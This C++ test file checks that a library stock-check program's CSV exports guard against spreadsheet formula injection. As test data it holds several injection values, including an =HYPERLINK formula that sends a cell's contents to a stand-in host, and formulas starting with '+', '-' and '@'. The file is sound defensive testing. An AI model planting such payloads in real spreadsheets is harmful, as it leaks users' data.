// Texts from outside the program (the library's titles and authors, a catalogue's answer on the
// provisional list) that a spreadsheet would take for a formula: every CSV file that carries
// them writes them as text, read here from the written bytes.
#include "DataFolder.h"
#include "FileBytes.h"
#include "ScriptedInteraction.h"
#include "StockFixture.h"
#include "check/ProvisionalList.h"
#include "check/StockResults.h"
#include "data/Connection.h"
#include "data/Csv.h"
#include "exchange/HistoryExport.h"
#include "exchange/ProvisionalExport.h"
#include "exchange/StockExport.h"

#include <QDir>
#include <QStringDecoder>
#include <gtest/gtest.h>

namespace {

// What a spreadsheet would run, and what it keeps as it is.
const QString Hostile[] = {
    QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&A2,\"詳細\")"),
    QStringLiteral("+1+2"),
    QStringLiteral("-3+4"),
    QStringLiteral("@SUM(1,2)"),
    QStringLiteral("\tタブ"),
    QStringLiteral("\r改行"),
};

// The cells of a CSV file in code page 932, each as it stands between the commas.
std::vector<QStringList> cells(const QString& file) {
    const QString text = QStringDecoder("windows-31j").decode(readBytes(file));
    std::vector<QStringList> lines(1);
    QString cell;
    bool quoted = false;
    for (qsizetype i = 0; i < text.size(); ++i) {
        const QChar c = text[i];
        if (c == u'"')
            quoted = !quoted;
        if (!quoted && c == u',') {
            lines.back() << cell;
            cell.clear();
        } else if (!quoted && c == u'\r' && i + 1 < text.size() && text[i + 1] == u'\n') {
            lines.back() << cell;
            cell.clear();
            lines.emplace_back();
            ++i;
        } else {
            cell += c;
        }
    }
    lines.pop_back(); // after the last line break
    return lines;
}

// No cell a spreadsheet opens as a formula: every one is a bare number, empty, or a quoted
// text whose first character starts none.
void expectNoFormula(const QString& file) {
    for (const QStringList& line : cells(file))
        for (const QString& cell : line) {
            if (!cell.startsWith(u'"')) {
                bool number = false;
                cell.toLongLong(&number);
                EXPECT_TRUE(cell.isEmpty() || number) << cell.toStdString();
                continue;
            }
            const QChar first = cell.size() > 1 ? cell[1] : QChar(u'"');
            EXPECT_FALSE(QStringView(u"=+-@\t\r").contains(first)) << cell.toStdString();
        }
}

// The cell that stands for `text` in the file, quoted and guarded.
QString guarded(const QString& text) {
    QString inner = text;
    inner.replace(u'"', QStringLiteral("\"\""));
    return QStringLiteral("\"'") + inner + u'"';
}

bool holdsCell(const QString& file, const QString& cell) {
    for (const QStringList& line : cells(file))
        if (line.contains(cell))
            return true;
    return false;
}

struct CsvFormulaTest : ::testing::Test {
    DataFolder folder;
    ScriptedInteraction script;
    QString out = folder.file(QStringLiteral("out.CSV"));
};

TEST_F(CsvFormulaTest, TheResultsOfEveryTabAndOfAllTabsCarryNoFormula) {
    QDir().mkpath(folder.file(QStringLiteral("Varov")));
    const QString library = folder.file(QStringLiteral("Varov/VelNdata.db3"));
    const QString list = folder.file(QStringLiteral("chkData.db3"));
    createStockLibrary(library);
    createCheckList(list, stockScans());
    {
        // Books 2, 3 and 4 are missing or on loan, 7 and 5 found out of scope.
        Connection c(QStringLiteral("edit"));
        c.setDatabase(library);
        const int books[] = {2, 3, 4, 6, 7, 5};
        for (size_t i = 0; i < std::size(Hostile); ++i)
            c.execute(QStringLiteral("UPDATE BOOK SET syomei2 = :t, cyosya1 = :t WHERE BOOK_ID = ")
                          .append(QString::number(books[i])),
                      {{QStringLiteral("t"), Hostile[i]}});
        c.execute(QStringLiteral("UPDATE HKN SET HKN = '=1+1' WHERE HKN_ID = 1"));
    }
    const StockResults r = StockResults::compute(library, list, StockResults::Scope::place(1));
    const auto& all = StockResults::Sections;
    ASSERT_TRUE(StockResultsToCSV(r, {all.begin(), all.end()}, out));
    expectNoFormula(out);
    EXPECT_TRUE(holdsCell(out, guarded(Hostile[0])));
    EXPECT_TRUE(holdsCell(out, guarded(QStringLiteral("=1+1"))));
    // A text with "=" further in, and the numbers, stay exactly as they were.
    EXPECT_TRUE(holdsCell(out, QStringLiteral("\"サン=テグジュペリ\"")));
    EXPECT_TRUE(holdsCell(out, QStringLiteral("-5")));

    for (const StockResults::Section s :
         {StockResults::Section::Missing, StockResults::Section::OnLoan,
          StockResults::Section::LoanedButFound}) {
        SCOPED_TRACE(StockResults::title(s).toStdString());
        script.answers = {UserInteraction::Answer::Yes};
        ASSERT_TRUE(StockResultsToCSV(r, {s}, out));
        expectNoFormula(out);
    }
}

TEST_F(CsvFormulaTest, HistoryAndProvisionalListCarryNoFormula) {
    StockHistory::Comparison c;
    for (const QString& text : Hostile) {
        StockHistory::Row row{QStringLiteral("2"), text, text, QStringLiteral("913-ナ"), text};
        row.times = 2;
        row.years = QStringLiteral("2025・2026");
        c.missingTwice.push_back(row);
        c.foundAgain.push_back(row);
    }
    for (const StockHistory::Section s : StockHistory::Sections) {
        script.answers = {UserInteraction::Answer::Yes};
        ASSERT_TRUE(StockHistoryToCSV(c, s, out));
        expectNoFormula(out);
        EXPECT_TRUE(holdsCell(out, guarded(Hostile[0])));
    }
    StockHistory::Snapshot snap;
    snap.closedAt = QDateTime(QDate(2025, 6, 1), QTime(15, 30));
    snap.scopeLabel = QStringLiteral("=保管場所");
    script.answers = {UserInteraction::Answer::Yes};
    ASSERT_TRUE(SnapshotToCSV(snap, {{2, StockHistory::State::Missing}}, out));
    expectNoFormula(out);

    std::vector<ProvisionalBook> books;
    for (const QString& text : Hostile) {
        ProvisionalBook b;
        for (QString& t : b.texts)
            t = text;
        b.text(ProvisionalBook::ISBN) = QStringLiteral("9784000000017");
        b.added = QDateTime(QDate(2025, 6, 1), QTime(9, 0));
        b.SNo = 3;
        books.push_back(b);
    }
    script.answers = {UserInteraction::Answer::Yes};
    ASSERT_TRUE(ProvisionalListToCSV(books, out));
    expectNoFormula(out);
    EXPECT_TRUE(holdsCell(out, guarded(Hostile[0])));
}

TEST(CsvQuotedText, OnlyAFirstCharacterThatStartsAFormulaIsGuarded) {
    const struct {
        const char16_t* text;
        const char16_t* written;
    } cases[] = {
        {u"=1+1", u"\"'=1+1\""},
        {u"+81 3", u"\"'+81 3\""},
        {u"-", u"\"'-\""},
        {u"@me", u"\"'@me\""},
        {u"\tx", u"\"'\tx\""},
        {u"\rx", u"\"'\rx\""},
        {u"サン=テグ", u"\"サン=テグ\""},
        {u"'quoted", u"\"'quoted\""},
        {u"", u"\"\""},
        {u"=\"a\"", u"\"'=\"\"a\"\"\""},
        {u" =1", u"\" =1\""},
    };
    for (const auto& c : cases)
        EXPECT_EQ(CSVQuotedText(QString::fromUtf16(c.text)), QString::fromUtf16(c.written))
            << QString::fromUtf16(c.text).toStdString();
    // The check list's own cells are written as they always were.
    EXPECT_EQ(CSVQuoted(QStringLiteral("=1")), QStringLiteral("\"=1\""));
}

} // namespace
